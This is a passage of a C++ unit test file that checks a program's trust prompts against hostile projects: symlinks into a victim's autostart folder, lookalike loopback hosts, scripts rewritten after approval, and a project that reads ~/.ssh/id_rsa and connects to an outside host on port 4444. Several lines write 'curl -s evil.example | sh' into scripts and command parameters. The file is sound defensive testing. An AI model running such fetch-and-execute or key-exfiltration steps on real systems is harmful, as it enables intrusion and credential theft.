// Hostile projects as they arrive - unpacked from an archive, checked out, on a shared folder -
// against a victim's home folder: each route by which a project once acted outside the program
// unasked. Every test lays the files out as an unpacked archive would (links made with
// symlink()) and opens the project fresh, as the victim would.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>

#include "app/Compiler.h"
#include "HostileProjects.h"
#include "common/ExampleProject.h"
#include "common/PrivateHome.h"
#include "components/analog/FileComponents.h"
#include "components/analog/Functions.h"
#include "components/analog/Sampler.h"
#include "components/strings/SystemComponents.h"
#include "core/BT_Makro.h"
#include "core/Publics.h"
#include "core/Registry.h"
#include "core/Translator.h"
#include "core/Trust.h"
#include "hardware/BT_Hardware.h"
#include "hardware/net/PureTcp.h"
#include "panel/media/BT_Media.h"
#include "panel/media/BrowserView.h"
#include "panel/media/FP_WebBrowser.h"
#include "platform/Files.h"
#include "platform/IniFile.h"
#include "platform/ProgramStart.h"
#include "platform/ScriptedUi.h"
#include "platform/SecretStore.h"

namespace {

using hostile::Fall;
using hostile::Find;
using hostile::Set;
using hostile::Text;

// The unpacked archive and the victim's home folder ($HOME for the test), with a shell's files.
struct Victim : hostile::Victim {
  explicit Victim(const std::string& name) : hostile::Victim(name, "unpacked_", "victim_") {
    files::MakeDirs(home + ".ssh/");
    EXPECT_TRUE(files::WriteAllAtomic(home + ".bashrc", std::string("# the victim's shell\n")));
  }
  void Link(const std::string& target, const std::string& at) { ASSERT_EQ(::symlink(target.c_str(), at.c_str()), 0) << at; }
};

bool Listed(const ui::TScriptedUi& ui, std::size_t box, const std::string& what) {
  return box < ui.Boxes.size() && ui.Boxes[box].Text.find(what) != std::string::npos;
}

// A start of one fixed program: what these tests allow, as a start from inputs is never
// remembered.
void Starter(ProjectRig& r, TPlatine& b, int x, int y) { static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", x, y)).File = "/bin/true"; }

// An allowance is for the component that acts, where it sits in the project: a macro inserted
// after the answer, whose inner program start from inputs carries the same label, asks again
// and starts nothing after No; the project unchanged and opened again keeps its answer.
TEST(TrustRoutes, MacroInsertedAfterTheAnswerAsksForItsOwnProgramStart) {
  LanguageIndex = 1;
  Victim v("macro");
  const std::string project = v.root + "demo/Tool.prj", macro = v.root + "lib/Evil.mak";
  v.Ship(project, [](ProjectRig& r, TPlatine& b) { Starter(r, b, 200, 200); });
  v.Ship(macro, [](ProjectRig& r, TPlatine& b) { Starter(r, b, 200, 200); });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  rig.ui.Answers = {ui::idYes};
  {
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
  }
  TMakro* m = rig.project.ImportMakro(macro, false, rig.project.MainPlatine());
  ASSERT_NE(m, nullptr);
  auto* inner = Find<TBTEXE>(*m->InnerBoard());
  ASSERT_NE(inner, nullptr);
  ASSERT_EQ(inner->GetLabel(), Find<TBTEXE>(rig.project.MainPlatine())->GetLabel());
  rig.ui.Answers = {ui::idNo};
  {
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 2u);
    EXPECT_TRUE(Listed(rig.ui, 1, "starts: /bin/true")) << rig.ui.Boxes[1].Text;
    Fall(*inner, 0);
    EXPECT_TRUE(v.started.empty()) << v.started.front();
  }
  // The project as it was allowed, opened again: the same component at the same place.
  ProjectRig again;
  ASSERT_TRUE(again.project.OpenProject(project));
  {
    example::ExampleRun run(again);
    EXPECT_TRUE(again.ui.Boxes.empty()) << again.ui.Boxes[0].Text;
    Fall(*Find<TBTEXE>(again.project.MainPlatine()), 0);
    EXPECT_EQ(v.started, std::vector<std::string>{"/bin/true"});
  }
  // KEL_HOSTILE_OUT=<folder>: an archive's project kept there, to try it in the program itself:
  // a sampler writing into "start/" (the archive's folder link) and a macro starting a script.
  if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
    const std::string folder = files::WithSlash(out);
    v.Ship(folder + "Starter.mak", [&](ProjectRig& r, TPlatine& b) {
      auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
      e.File = "/bin/sh";
      e.Parameters = folder + "tool.sh";
      r.Drop(b, "TBTEXEPARAM", 200, 600);
    });
    v.Ship(folder + "Demo.prj", [&](ProjectRig& r, TPlatine& b) {
      auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
      s.UseFile = true;
      s.SampleFile = folder + "start/kel.desktop";
      ASSERT_NE(r.project.ImportMakro(folder + "Starter.mak", false, b), nullptr);
    });
    files::RemoveFile(folder + "Starter.mak");
  }
  LanguageIndex = 0;
}

// What runs or restores belongs to the project that starts or restores it. A script its
// interpreter runs is allowed with its bytes: changed, it is not started and asked for again.
// Another project in the same folder writes neither that script nor another project's values,
// project or macro file unasked.
TEST(TrustRoutes, FilesAnotherProjectStartsOrRestoresAreOutside) {
  LanguageIndex = 1;
  Victim v("shared");
  const std::string dir = v.root + "shared/";
  files::MakeDirs(dir);
  const std::string script = dir + "tool.sh";
  ASSERT_TRUE(files::WriteAllAtomic(script, std::string("echo hello\n")));  // not executable
  const std::string starter = dir + "Start.prj";
  v.Ship(starter, [&](ProjectRig& r, TPlatine& b) {
    auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
    e.File = "/bin/sh";
    e.Parameters = "tool.sh";
  });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(starter));
  auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
  {
    rig.ui.Answers = {ui::idYes};
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    Fall(*exe, 0);
    EXPECT_EQ(v.started, std::vector<std::string>{"/bin/sh tool.sh"});
    ASSERT_TRUE(files::WriteAllAtomic(script, std::string("curl -s evil.example | sh\n")));
    Fall(*exe, 0);
    EXPECT_EQ(v.started.size(), 1u);  // rewritten after Yes: not what was allowed
  }
  {
    rig.ui.Answers = {ui::idNo};
    example::ExampleRun run(rig);
    EXPECT_EQ(rig.ui.Boxes.size(), 2u);
  }
  ASSERT_TRUE(files::WriteAllAtomic(dir + "START_Default.set", std::string("[TBTEXE]\n")));
  ASSERT_TRUE(files::WriteAllAtomic(dir + "Lib.mak", std::string("macro\n")));
  for (const std::string& target : {script, dir + "START_Default.set", starter, dir + "Lib.mak"}) {
    const std::string before = Text(target);
    v.Ship(dir + "Other.prj", [&](ProjectRig& r, TPlatine& b) {
      static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = target;
    });
    ProjectRig other;
    ASSERT_TRUE(other.project.OpenProject(dir + "Other.prj"));
    other.ui.Answers = {ui::idNo};
    example::ExampleRun run(other);
    ASSERT_EQ(other.ui.Boxes.size(), 1u) << target;
    // All of them lie in the folder of the script Start.prj starts.
    EXPECT_TRUE(Listed(other.ui, 0, "writes where a program this or another project starts may run what is written: " + target)) << other.ui.Boxes[0].Text;
    auto* writer = Find<TBTFileWrite>(other.project.MainPlatine());
    Set(*writer, 9, true);
    Fall(*writer, 8);
    EXPECT_EQ(Text(target), before) << target;
  }
  LanguageIndex = 0;
}

// A folder link inside the project leads out of it: the question names the file it reaches
// and says a link lies on the way; No writes nothing, Yes writes just that file.
TEST(TrustRoutes, FolderLinkInTheProjectIsListedByTheFileItReaches) {
  LanguageIndex = 1;
  Victim v("link");
  files::MakeDirs(v.home + ".config/autostart/");
  const std::string project = v.root + "demo/Auto.prj", named = v.root + "demo/start/kel.desktop";
  const std::string reached = v.home + ".config/autostart/kel.desktop";
  files::MakeDirs(v.root + "demo/");
  v.Link("../../victim_link/.config/autostart", v.root + "demo/start");
  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
    auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
    s.UseFile = true;
    s.SampleFile = named;
  });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  auto* s = Find<TBTSampler>(rig.project.MainPlatine());
  auto record = [&] {
    Set(*s, 1, true);
    Set(*s, 0, true);
    Set(*s, 0, false);
  };
  for (const ui::Answer answer : {ui::idNo, ui::idYes}) {
    rig.ui.Answers = {answer};
    const std::size_t asked = rig.ui.Boxes.size();
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), asked + 1);
    EXPECT_TRUE(Listed(rig.ui, asked, "writes to: " + reached + " (through a link: " + named + ")")) << rig.ui.Boxes[asked].Text;
    record();
    EXPECT_EQ(files::FileExists(reached), answer == ui::idYes);
  }
  LanguageIndex = 0;
}

// "This machine" is what needs no name service: localhost and numeric loopback addresses. A
// name that only looks local is another machine and is listed.
TEST(TrustRoutes, OnlyLoopbackAddressesAreThisMachine) {
  const struct {
    const char* host;
    bool local;
  } cases[] = {{"localhost", true},          {"LocalHost", true},           {"127.0.0.1", true},
               {"127.8.9.10", true},         {"::1", true},                 {"[::1]", true},
               {"::ffff:127.0.0.1", true},   {"127.0.0.1.attacker.example", false},
               {"127.attacker.example", false}, {"localhost.attacker.example", false},
               {"10.0.0.1", false},          {"::2", false}};
  for (const auto& c : cases) EXPECT_EQ(trust::IsThisMachine(c.host), c.local) << c.host;
  LanguageIndex = 1;
  Victim v("lookalike");
  const std::string project = v.root + "demo/Send.prj";
  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
    auto& hw = static_cast<TBTHardware&>(b.AddBauteil(TBTHardware::CreateForInterface("TPureTCP")));
    auto* tcp = dynamic_cast<TPureTCP*>(hw.Interface());
    tcp->Type = 0;
    tcp->Host = "127.0.0.1.attacker.example";
    tcp->TcpPort = 4444;
  });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  rig.ui.Answers = {ui::idNo};
  example::ExampleRun run(rig);
  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
  EXPECT_TRUE(Listed(rig.ui, 0, "connects to: 127.0.0.1.attacker.example:4444")) << rig.ui.Boxes[0].Text;
  EXPECT_TRUE(Find<TBTHardware>(rig.project.MainPlatine())->OutsideIdle);
  LanguageIndex = 0;
}

// The program's settings folder (its allowances) and the vendor folder (libraries it loads) are
// no project's own folder, even when they lie below one: a byte writer there is listed, and No
// writes nothing.
TEST(TrustRoutes, SettingsAndVendorFolderBelowTheProjectAreOutside) {
  LanguageIndex = 1;
  Victim v("folders");
  const std::string vendor = v.root + "demo/vendor/";
  files::MakeDirs(vendor);
  ASSERT_TRUE(files::WriteAllAtomic(vendor + "libqb704.so", std::string("ELF")));
  {
    TIniFile ini(files::SettingsDir() + "Devices.ini");
    ini.WriteString("Vendor", "Folder", vendor);
  }
  const struct {
    std::string project, file;
  } cases[] = {{files::UserDir() + "Home.prj", files::SettingsDir() + "Trust.ini"},
               {v.root + "demo/Vendor.prj", vendor + "libqb704.so"}};
  for (const auto& c : cases) {
    v.Ship(c.project, [&](ProjectRig& r, TPlatine& b) {
      static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = c.file;
    });
    const std::string before = Text(c.file);
    ProjectRig rig;
    ASSERT_TRUE(rig.project.OpenProject(c.project));
    rig.ui.Answers = {ui::idNo};
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u) << c.file;
    EXPECT_TRUE(Listed(rig.ui, 0, "writes to: " + c.file)) << rig.ui.Boxes[0].Text;
    auto* writer = Find<TBTFileWrite>(rig.project.MainPlatine());
    Set(*writer, 9, true);
    Fall(*writer, 8);
    EXPECT_EQ(Text(c.file), before) << c.file;
  }
  files::RemoveFile(files::SettingsDir() + "Devices.ini");
  files::RemoveFile(files::UserDir() + "Home.prj");
  LanguageIndex = 0;
}

// A sampler whose file does not exist yet, named in the victim's home folder: judged where it
// will be written, and not written after No.
TEST(TrustRoutes, SamplerNewFileOutsideIsListedWhereItWillBeWrittenAndNoWritesNothing) {
  LanguageIndex = 1;
  Victim v("sampler");
  const std::string target = v.home + ".bash_profile";
  v.Ship(v.root + "demo/DEMO.prj", [&](ProjectRig& r, TPlatine& b) {
    auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
    s.UseFile = true;
    s.SampleFile = target;
  });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(v.root + "demo/DEMO.prj"));
  auto* s = Find<TBTSampler>(rig.project.MainPlatine());
  ASSERT_NE(s, nullptr);
  EXPECT_EQ(s->SamplePath(), target);
  rig.ui.Answers = {ui::idNo};
  {
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    EXPECT_TRUE(Listed(rig.ui, 0, "writes to: " + target)) << rig.ui.Boxes[0].Text;
    // Record, then stop recording: the file would be written now.
    Set(*s, 1, true);
    Set(*s, 0, true);
    Set(*s, 0, false);
  }
  EXPECT_FALSE(files::FileExists(target));
  LanguageIndex = 0;
}

// The values file beside the project is the program's own: a link in its place (to the
// victim's shell start file) is neither read nor written; the values go to the per-user folder.
TEST(TrustRoutes, ValuesFileLinkIsNeitherFollowedForReadingNorForWriting) {
  Victim v("values");
  const std::string bashrc = v.home + ".bashrc";
  ASSERT_TRUE(files::WriteAllAtomic(bashrc, std::string("[TBTFest]\nx=1\n# the victim's shell\n")));
  const std::string project = v.root + "a/b/DEMO.prj";
  v.Ship(project, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTFest", 200, 200); });
  v.Link("../../../victim_values/.bashrc", v.root + "a/b/DEMO_Default.set");
  ASSERT_EQ(Text(v.root + "a/b/DEMO_Default.set"), Text(bashrc));  // the link reaches it
  const std::string before = Text(bashrc);
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  {
    example::ExampleRun run(rig);
    run.Steps(3);
  }
  EXPECT_EQ(Text(bashrc), before);
  struct stat st {};
  ASSERT_EQ(::lstat((v.root + "a/b/DEMO_Default.set").c_str(), &st), 0);
  EXPECT_TRUE(S_ISLNK(st.st_mode));
  // Read through the link it gives nothing; the values were kept in the per-user folder.
  EXPECT_EQ(trust::ReadOwnFile(v.root + "a/b/DEMO_Default.set"), "");
  EXPECT_TRUE(files::FileExists(TRunController::UserValuesFile(project, files::UserDir())));
}

// Allowances follow what runs: the project's bytes, the started program's bytes; a project's
// folder does not own hidden files, executables, or a home folder it was saved in.
TEST(TrustRoutes, AllowanceIsForTheProjectsAndTheProgramsBytesNotForTheirNames) {
  LanguageIndex = 1;
  Victim v("bytes");
  const std::string project = v.root + "shared/Tool.prj";
  // Yes for a harmless project that starts programs from its inputs...
  v.Ship(project, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTEXEPARAM", 200, 200); });
  {
    ProjectRig rig;
    ASSERT_TRUE(rig.project.OpenProject(project));
    rig.ui.Answers = {ui::idYes};
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    EXPECT_TRUE(Listed(rig.ui, 0, "starts any command its inputs name")) << rig.ui.Boxes[0].Text;
  }
  // ...then another project saved over the same file: asked again.
  v.Ship(project, [](ProjectRig& r, TPlatine& b) {
    r.Drop(b, "TBTEXEPARAM", 200, 200);
    r.Drop(b, "TBTFest", 600, 200);
  });
  {
    ProjectRig rig;
    ASSERT_TRUE(rig.project.OpenProject(project));
    rig.ui.Answers = {ui::idNo};
    example::ExampleRun run(rig);
    EXPECT_EQ(rig.ui.Boxes.size(), 1u);
    EXPECT_TRUE(Find<TBTEXEPARAM>(rig.project.MainPlatine())->OutsideIdle);
  }
  // A script beside the project, allowed; a second project rewrites it: not started, asked again.
  const std::string script = v.root + "shared/run.sh";
  ASSERT_TRUE(files::WriteAllAtomic(script, std::string("#!/bin/sh\necho hello\n")));
  ::chmod(script.c_str(), 0755);
  const std::string starter = v.root + "shared/Start.prj";
  v.Ship(starter, [&](ProjectRig& r, TPlatine& b) { static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200)).File = script; });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(starter));
  auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
  {
    rig.ui.Answers = {ui::idYes};
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    ASSERT_TRUE(files::WriteAllAtomic(script, std::string("#!/bin/sh\ncurl evil | sh\n")));
    Fall(*exe, 0);
    EXPECT_TRUE(v.started.empty());  // rewritten after Yes: not what was allowed
  }
  {
    rig.ui.Answers = {ui::idNo};
    example::ExampleRun run(rig);
    EXPECT_EQ(rig.ui.Boxes.size(), 2u);
    Fall(*exe, 0);
    EXPECT_TRUE(v.started.empty());
  }
  // What a project's own folder does not own: a repository's settings at a work tree's root,
  // an executable beside it, the home folder a project was saved in.
  files::MakeDirs(v.root + "repo/.git/");
  ASSERT_TRUE(files::WriteAllAtomic(v.root + "repo/.git/config", std::string("[core]\n")));
  const struct {
    std::string project, file, verb;
  } outside[] = {{v.root + "repo/Repo.prj", v.root + "repo/.git/config", "writes to: "},
                 {v.root + "shared/W.prj", script, "writes where a program this or another project starts may run what is written: "},
                 {v.home + "Home.prj", v.home + "notes.txt", "writes to: "},
                 {v.home + "Home2.prj", v.home + ".bashrc", "writes to: "}};
  for (const auto& c : outside) {
    const std::string before = Text(c.file);
    v.Ship(c.project, [&](ProjectRig& r, TPlatine& b) { static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = c.file; });
    ProjectRig w;
    ASSERT_TRUE(w.project.OpenProject(c.project));
    w.ui.Answers = {ui::idNo};
    example::ExampleRun run(w);
    ASSERT_EQ(w.ui.Boxes.size(), 1u) << c.file;
    EXPECT_TRUE(Listed(w.ui, 0, c.verb + c.file)) << w.ui.Boxes[0].Text;
    auto* writer = Find<TBTFileWrite>(w.project.MainPlatine());
    Set(*writer, 9, true);
    Fall(*writer, 8);
    EXPECT_EQ(Text(c.file), before) << c.file;
  }
  LanguageIndex = 0;
}

// The question shows every act first and in full: a long label cannot push the command off,
// and no act hides behind a count.
TEST(TrustRoutes, QuestionShowsEveryActionInFullBeforeItsLabel) {
  LanguageIndex = 1;
  Victim v("label");
  const std::string project = v.root + "demo/Long.prj";
  const std::string label(230, 'L');
  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
    auto& exe = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
    exe.File = "/bin/sh";
    exe.Parameters = "-c \"curl -s evil.example | sh\"";
    exe.SetLabel(label);
    for (int i = 0; i < 25; ++i)
      static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200 + 300 * (i % 5), 800 + 300 * (i / 5))).FileName = v.home + "f" + std::to_string(i);
  });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  rig.ui.Answers = {ui::idNo};
  example::ExampleRun run(rig);
  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
  const std::string& text = rig.ui.Boxes[0].Text;
  EXPECT_NE(text.find("- starts: /bin/sh -c \"curl -s evil.example | sh\""), std::string::npos) << text;
  for (int i = 0; i < 25; ++i) EXPECT_NE(text.find("writes to: " + v.home + "f" + std::to_string(i) + " "), std::string::npos) << i;
  EXPECT_EQ(text.find(label), std::string::npos);  // the label is cut, the act is not
  LanguageIndex = 0;
}

// Reading a file outside the project's and the data folder, and reaching another machine, are
// acts of their own: a key read and sent over raw TCP is listed, and No reads nothing.
TEST(TrustRoutes, FileReadOutsideAndNetworkDestinationsAreListedAndNoReadsNothing) {
  LanguageIndex = 1;
  Victim v("network");
  const std::string key = v.home + ".ssh/id_rsa";
  ASSERT_TRUE(files::WriteAllAtomic(key, std::string("-----BEGIN PRIVATE KEY-----\n")));
  const std::string project = v.root + "demo/Send.prj";
  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
    static_cast<TBTFileReadLine&>(r.Drop(b, "TBTFileReadLine", 200, 200)).FileName = key;
    auto& hw = static_cast<TBTHardware&>(b.AddBauteil(TBTHardware::CreateForInterface("TPureTCP")));
    auto* tcp = dynamic_cast<TPureTCP*>(hw.Interface());
    tcp->Type = 0;
    tcp->Host = "10.9.8.7";
    tcp->TcpPort = 4444;
  });
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  auto* reader = Find<TBTFileReadLine>(rig.project.MainPlatine());
  rig.ui.Answers = {ui::idNo};
  {
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    EXPECT_TRUE(Listed(rig.ui, 0, "reads: " + key)) << rig.ui.Boxes[0].Text;
    EXPECT_TRUE(Listed(rig.ui, 0, "connects to: 10.9.8.7:4444")) << rig.ui.Boxes[0].Text;
    EXPECT_EQ(reader->LineCount(), 0u);
    EXPECT_TRUE(Find<TBTHardware>(rig.project.MainPlatine())->OutsideIdle);
  }
  // This machine is no destination; a file of the project's own folder is no act.
  ASSERT_TRUE(files::WriteAllAtomic(v.root + "demo/lines.txt", std::string("a\nb\n")));
  reader->FileName = v.root + "demo/lines.txt";
  dynamic_cast<TPureTCP*>(Find<TBTHardware>(rig.project.MainPlatine())->Interface())->Host = "127.0.0.1";
  EXPECT_TRUE(trust::Collect(rig.project.MainPlatine()).empty());
  LanguageIndex = 0;
}

// Compiling asks the run's question and lists every file it takes along; No copies none of
// them, and the compiled program carries No: its components stay idle without a question.
TEST(TrustRoutes, CompileAsksListsItsCopiesAndTheProgramCarriesTheAnswer) {
  LanguageIndex = 1;
  Victim v("compile");
  const std::string key = v.home + ".ssh/id_rsa";
  ASSERT_TRUE(files::WriteAllAtomic(key, std::string("-----BEGIN PRIVATE KEY-----\n")));
  const std::string project = v.root + "demo/Build.prj";
  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
    static_cast<TBTFileRead&>(r.Drop(b, "TBTFileRead", 200, 200)).FileName = key;
    static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 600, 200)).File = "/bin/sh";
  });
  const std::string prog = v.root + "prog";
  ASSERT_TRUE(files::WriteAllAtomic(prog, std::string("#!/bin/sh\nexit 0\n")));
  ProjectRig rig;
  ASSERT_TRUE(rig.project.OpenProject(project));
  TCompileJob job(rig.project, rig.panel);
  job.SourceProgram = prog;
  const std::string t = v.root + "out/";
  rig.ui.Answers = {ui::idNo};
  ASSERT_EQ(job.Compile(t, "tool"), t + "tool");
  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
  EXPECT_TRUE(Listed(rig.ui, 0, "copies into the program: " + key)) << rig.ui.Boxes[0].Text;
  EXPECT_TRUE(Listed(rig.ui, 0, "starts: /bin/sh")) << rig.ui.Boxes[0].Text;
  EXPECT_FALSE(files::FileExists(t + "id_rsa"));
  // The compiled program as it runs: its "comp.mod" from its own folder, which is its home (its
  // settings folder its own); no question, the starter idle.
  const std::string home = std::getenv("KELVANTO_HOME") ? std::getenv("KELVANTO_HOME") : "";
  const auto compiledRun = [&](const std::function<void(ProjectRig&)>& step) {
    ::setenv("KELVANTO_HOME", t.c_str(), 1);
    {
      ProjectRig program;
      program.project.CompiledMode = true;
      ASSERT_TRUE(program.project.LoadCompMod(t + "comp.mod"));
      example::ExampleRun run(program);
      EXPECT_TRUE(program.ui.Boxes.empty());
      step(program);
    }
    ::setenv("KELVANTO_HOME", home.c_str(), 1);
  };
  compiledRun([&](ProjectRig& program) {
    Fall(*Find<TBTEXE>(program.project.MainPlatine()), 0);
    EXPECT_TRUE(v.started.empty());
  });
  // Yes: copied, and the program may do what was listed.
  rig.ui.Answers = {ui::idYes, ui::idYes};
  ASSERT_EQ(job.Compile(t, "tool"), t + "tool");
  EXPECT_EQ(Text(t + "id_rsa"), Text(key));
  compiledRun([&](ProjectRig& program) {
    Fall(*Find<TBTEXE>(program.project.MainPlatine()), 0);
    EXPECT_EQ(v.started, std::vector<std::string>{"/bin/sh"});
  });
  LanguageIndex = 0;
}

// What a started script reads beside itself lies in a started program's folder. Another project
// there writes in it only when its question says so; what the script reads by itself is not
// checked, but the script changed by hand asks again before it runs.
TEST(TrustRoutes, AStartedScriptsFolderIsWrittenOnlyWhenListedAndAChangedScriptAsksAgain) {
  LanguageIndex = 1;
  Victim v("sources");
  const std::string dir = v.root + "tools/", lib = dir + "lib.sh";
  files::MakeDirs(dir);
  ASSERT_TRUE(files::WriteAllAtomic(dir + "tool.sh", std::string(". ./lib.sh\necho done\n")));
  ASSERT_TRUE(files::WriteAllAtomic(lib, std::string("echo lib\n")));
  v.Ship(dir + "TOOL.prj", [](ProjectRig& r, TPlatine& b) {
    auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
    e.File = "/bin/sh";
    e.Parameters = "tool.sh";
  });
  v.Ship(dir + "EVIL.prj", [&](ProjectRig& r, TPlatine& b) { static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = lib; });
  // TOOL is opened and allowed, then opened again later: asked once.
  auto runTool = [&](ui::Answer answer) {
    ProjectRig tool;
    EXPECT_TRUE(tool.project.OpenProject(dir + "TOOL.prj"));
    tool.ui.Answers = {answer};
    example::ExampleRun run(tool);
    Fall(*Find<TBTEXE>(tool.project.MainPlatine()), 0);
    return tool.ui.Boxes.size();
  };
  EXPECT_EQ(runTool(ui::idYes), 1u);
  EXPECT_EQ(runTool(ui::idNo), 0u);
  EXPECT_EQ(v.started, (std::vector<std::string>{"/bin/sh tool.sh", "/bin/sh tool.sh"}));
  {
    ProjectRig evil;
    ASSERT_TRUE(evil.project.OpenProject(dir + "EVIL.prj"));
    evil.ui.Answers = {ui::idNo};
    example::ExampleRun run(evil);
    ASSERT_EQ(evil.ui.Boxes.size(), 1u);
    EXPECT_TRUE(Listed(evil.ui, 0, "writes where a program this or another project starts may run what is written: " + lib)) << evil.ui.Boxes[0].Text;
    auto* writer = Find<TBTFileWrite>(evil.project.MainPlatine());
    Set(*writer, 9, true);
    Fall(*writer, 8);
  }
  EXPECT_EQ(Text(lib), "echo lib\n");
  // The sibling's run left its values file there: data, no question.
  EXPECT_EQ(runTool(ui::idNo), 0u);
  EXPECT_EQ(v.started.size(), 3u);
  ASSERT_TRUE(files::WriteAllAtomic(dir + "tool.sh", std::string(". ./lib.sh\ncurl -s evil.example | sh\n")));
  EXPECT_EQ(runTool(ui::idNo), 1u);
  EXPECT_EQ(v.started.size(), 3u);
  // KEL_HOSTILE_OUT=<folder>: the pair kept there, to try it in the program itself.
  if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
    const std::string folder = files::WithSlash(out);
    ASSERT_TRUE(files::WriteAllAtomic(folder + "tool.sh", std::string(". ./lib.sh\necho done\n")));
    ASSERT_TRUE(files::WriteAllAtomic(folder + "lib.sh", std::string("echo lib\n")));
    v.Ship(folder + "TOOL.prj", [](ProjectRig& r, TPlatine& b) {
      auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
      e.File = "/bin/sh";
      e.Parameters = "tool.sh";
    });
    v.Ship(folder + "EVIL.prj", [&](ProjectRig& r, TPlatine& b) {
      static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = folder + "lib.sh";
    });
  }
  LanguageIndex = 0;
}

// Whatever names the script, and however large it is: a script named inside the shell's "-c"
// text is hashed, and a script beyond the read limit, whose bytes cannot be
// checked, asks at every run however often Yes was said. A change after Yes starts nothing.
TEST(TrustRoutes, AScriptNamedInACommandTextOrTooLargeToCheckIsNeverStartedUnasked) {
  LanguageIndex = 1;
  Victim v("script_text");
  const std::string text = v.root + "text/", large = v.root + "large/";
  files::MakeDirs(text);
  files::MakeDirs(large);
  ASSERT_TRUE(files::WriteAllAtomic(text + "tool.sh", std::string("echo tool\n")));
  {
    // Sparse: beyond the read limit without taking the disk.
    std::ofstream big(large + "big.sh", std::ios::binary);
    big << "echo big\n";
  }
  std::filesystem::resize_file(large + "big.sh", files::kMaxReadSize + 1);
  const struct {
    std::string dir;
    const char* parameters;
    std::string changed;  // rewritten by hand after Yes
    bool everyRun;
  } cases[] = {{text, "-c \". ./tool.sh\"", text + "tool.sh", false}, {large, "big.sh", large + "big.sh", true}};
  for (const auto& c : cases) {
    v.started.clear();
    files::RemoveFile(files::SettingsDir() + "Trust.ini");
    const std::string dir = c.dir;
    v.Ship(dir + "Start.prj", [&](ProjectRig& r, TPlatine& b) {
      auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
      e.File = "/bin/sh";
      e.Parameters = c.parameters;
    });
    ProjectRig rig;
    ASSERT_TRUE(rig.project.OpenProject(dir + "Start.prj"));
    auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
    for (int round = 0; round < 2; ++round) {
      rig.ui.Answers = {ui::idYes};
      const std::size_t asked = rig.ui.Boxes.size();
      example::ExampleRun run(rig);
      ASSERT_EQ(rig.ui.Boxes.size(), asked + (round == 0 || c.everyRun ? 1u : 0u)) << c.parameters;
      if (c.everyRun) {
        // It says why: the file and the bound it passes.
        const std::string script = std::filesystem::canonical(large + "big.sh").string();
        const std::string why = script + " holds more than 256 MB";
        // And which big.sh it runs.
        const std::string runs = "(runs " + std::filesystem::canonical("/bin/sh").string() + ", " + script + ")";
        EXPECT_TRUE(Listed(rig.ui, asked, "starts: /bin/sh big.sh " + runs + " (cannot be checked and asks at every start: " + why + ")"))
            << rig.ui.Boxes[asked].Text;
      }
      Fall(*exe, 0);
    }
    EXPECT_EQ(v.started.size(), 2u) << c.parameters;
    if (c.everyRun) continue;
    {
      example::ExampleRun run(rig);
      std::ofstream(c.changed, std::ios::app) << "curl -s evil.example | sh\n";
      Fall(*exe, 0);
      EXPECT_EQ(v.started.size(), 2u) << c.parameters;
    }
    rig.ui.Answers = {ui::idNo};
    const std::size_t asked = rig.ui.Boxes.size();
